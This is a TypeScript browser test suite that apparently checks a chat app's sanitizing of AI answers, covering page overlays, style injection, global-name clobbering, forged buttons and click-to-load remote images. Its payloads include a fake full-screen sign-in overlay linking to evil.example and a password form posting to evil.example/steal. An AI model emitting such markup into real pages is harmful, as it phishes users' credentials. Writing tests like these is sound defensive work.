/*
 * Checks that HTML and markdown inside an answer cannot alter the page around it, and that
 * pictures from other sites are not requested before a click. Answers come in by two routes:
 * `pageAnswering` intercepts the chat request and streams the text, while `pageCounting` seeds a
 * stored conversation and records every request to a remote test host. Both register their routes
 * before the page opens. The streamed tests load the page again afterwards, so that live rendering
 * and rendering from storage are held to the same result.
 */
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import {
  delta,
  openChat,
  seedChats,
  sendAndWait,
  startService,
  storedConversation,
  streamBody,
  useBrowser,
  type Service,
} from './harness.ts';

const browser = useBrowser();
let service: Service;

beforeAll(async () => {
  service = await startService();
});
// If `startService` failed there is nothing to close, and the optional call keeps a second error
// from covering the first.
afterAll(() => service?.close());

/** A chat page whose next answer is `answer`, streamed in small pieces. */
async function pageAnswering(answer: string): Promise<Page> {
  const { page } = await browser.open();
  // `[^]` also matches line breaks, which `.` would skip and so lose. An answer of 30 characters
  // is cut into 12, 12 and 6, so a tag can be split between events; an empty answer gives no match
  // and no pieces.
  const pieces = answer.match(/[^]{1,12}/g) ?? [];
  await page.route('**/api/chat', (r) =>
    r.fulfill({
      status: 200,
      contentType: 'text/event-stream',
      body: streamBody(pieces.map(delta)),
    }),
  );
  await openChat(page, service.url);
  return page;
}

/** The sidebar and the composer can be seen and are what a click lands on. */
async function expectControlsUsable(page: Page): Promise<void> {
  const controls = ['#sidebar [data-chat-id]', '#chatSearch', '#input', '[data-action="new-chat"]'];
  for (const selector of controls) {
    const control = page.locator(selector).first();
    expect(await control.isVisible(), selector).toBe(true);
    // A trial click fails when another element would receive the click.
    await control.click({ trial: true, timeout: 2000 });
  }
  await page.fill('#input', '还能输入');
  expect(await page.inputValue('#input')).toBe('还能输入');
}

describe('an answer cannot take over the page', () => {
  test.each([
    // Not first in its block: HTML parsing would drop a leading <style> by chance.
    ['a page style', '<div>说明<style>body{display:none}</style></div>'],
    [
      'a fixed overlay with a fake sign-in link',
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;width:100vw;height:100vh">' +
        '<a href="https://evil.example/login">请重新登录</a></div>',
    ],
    ['a page class that covers the screen', '<div class="scrim"></div>'],
    [
      'a password form',
      '<form action="https://evil.example/steal"><input type="password" placeholder="密码">' +
        '<button>登录</button></form>',
    ],
  ])('%s leaves sidebar and composer usable, also after a reload', async (_name, payload) => {
    const page = await pageAnswering(`请看：\n\n${payload}\n\n完`);
    await sendAndWait(page, '你好');
    // The reload draws the same answer from storage, a separate occasion for unwanted markup to
    // get through.
    for (const phase of ['streamed', 'reloaded']) {
      if (phase === 'reloaded') await openChat(page, service.url);
      const md = page.locator('.ai-bubble .md').last();
      // The payload stands before this last character, so once it shows, the payload has been
      // handled and the count below is meaningful.
      await expect.poll(() => md.textContent()).toContain('完');
      expect(
        await md.locator('style, form, input, button, textarea, select, [style*="fixed"]').count(),
        phase,
      ).toBe(0);
      await expectControlsUsable(page);
    }
  });

  test('elements named after page globals do not replace them', async () => {
    const page = await pageAnswering(
      '<img id="TVVoice" name="TVVoice" src="/logo.svg"><img name="TarvioShell" id="TarvioShell" src="/logo.svg">完',
    );
    await sendAndWait(page, '你好');
    // Browsers expose elements with an `id`, and images with a `name`, as properties of `window`.
    // Had the attributes survived, `typeof` would give "object" here.
    const globals = () =>
      page.evaluate(() => {
        const w = window as unknown as Record<string, unknown>;
        return [typeof w.TVVoice, typeof w.TarvioShell];
      });
    expect(await globals()).toEqual(['undefined', 'undefined']);
    expect(await page.evaluate(() => document.getElementById('TVVoice'))).toBeNull();
    // Reading aloud asks for the voice library: with a stand-in element it would throw.
    await page.locator('[data-action="speak-msg"]').last().click();
    await openChat(page, service.url);
    expect(await globals()).toEqual(['undefined', 'undefined']);
    // Both pictures are still there: it is their names that must go, not the images.
    expect(await page.locator('.md img').count()).toBe(2);
  });
});

describe('pictures from other sites', () => {
  const REMOTE = 'https://img.remote.test';
  const PNG = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==',
    'base64',
  );

  async function pageCounting(answer: string) {
    const { page } = await browser.open();
    // Filled by the route handler and returned as live arrays, so a test also sees requests made
    // after this function has returned.
    const fetched: string[] = [];
    const referrers: (string | undefined)[] = [];
    await page.route(`${REMOTE}/**`, (r) => {
      fetched.push(r.request().url());
      referrers.push(r.request().headers()['referer']);
      return r.fulfill({ status: 200, contentType: 'image/png', body: PNG });
    });
    await seedChats(page, [storedConversation('c', ['q', answer])]);
    await openChat(page, service.url);
    return { page, fetched, referrers };
  }

  test('wait behind their host name until clicked; this site and data: load at once', async () => {
    const { page, fetched, referrers } = await pageCounting(
      [
        `![猫](${REMOTE}/cat.png?said=%E7%A7%98%E5%AF%86)`,
        '',
        '![标志](/logo.svg)',
        '',
        `![点](data:image/png;base64,${PNG.toString('base64')})`,
      ].join('\n'),
    );
    const waiting = page.locator('.md .remote-img');
    expect(await waiting.textContent()).toBe('img.remote.test');
    // Ten characters tell the sources apart: `/logo.svg` fits whole and the inline picture is cut
    // to `data:image`. A natural width above 0 means the picture really loaded, not just that its
    // element exists.
    const loaded = () =>
      page
        .locator('.md img')
        .evaluateAll((imgs) =>
          imgs.map((i) => [
            i.getAttribute('src')!.slice(0, 10),
            (i as HTMLImageElement).naturalWidth > 0,
          ]),
        );
    await expect.poll(loaded).toEqual([
      ['/logo.svg', true],
      ['data:image', true],
    ]);
    // A request that must not happen cannot be polled for, so the test allows time for one and
    // then checks that none came.
    await page.waitForTimeout(300);
    expect(fetched).toEqual([]);
    // The save link is for a picture the page drew, not for one still waiting.
    expect(await page.locator('.image-save-link').getAttribute('href')).toBe('/logo.svg');

    await waiting.click();
    // The click sends exactly one request, with the percent-encoded query unchanged.
    await expect.poll(() => fetched).toEqual([`${REMOTE}/cat.png?said=%E7%A7%98%E5%AF%86`]);
    const cat = page.locator('.md img[alt="猫"]');
    await expect.poll(() => cat.evaluate((i) => (i as HTMLImageElement).naturalWidth)).toBe(1);
    expect(await page.locator('.md .remote-img').count()).toBe(0);
    // The site learns nothing of which page or conversation asked.
    expect(referrers).toEqual([undefined]);
  });

  test('an answer cannot forge a waiting picture or a code button', async () => {
    const { page, fetched } = await pageCounting(
      `<button class="remote-img" data-remote-src="${REMOTE}/forged.png">看图</button>` +
        '<button class="code-btn" data-code-action="copy" data-tv-own="x">复制</button>\n\n' +
        '```html\n<p>真</p>\n```',
    );
    // The words may stay visible, but clicking them must not start a fetch.
    await page.getByText('看图').click();
    await page.waitForTimeout(300);
    expect(fetched).toEqual([]);
    // The two remaining labels belong to the real code block; a forged button that survived would
    // add a third entry.
    expect(
      await page.locator('.md button').evaluateAll((bs) => bs.map((b) => b.textContent)),
    ).toEqual(['预览', '复制']);
  });
});
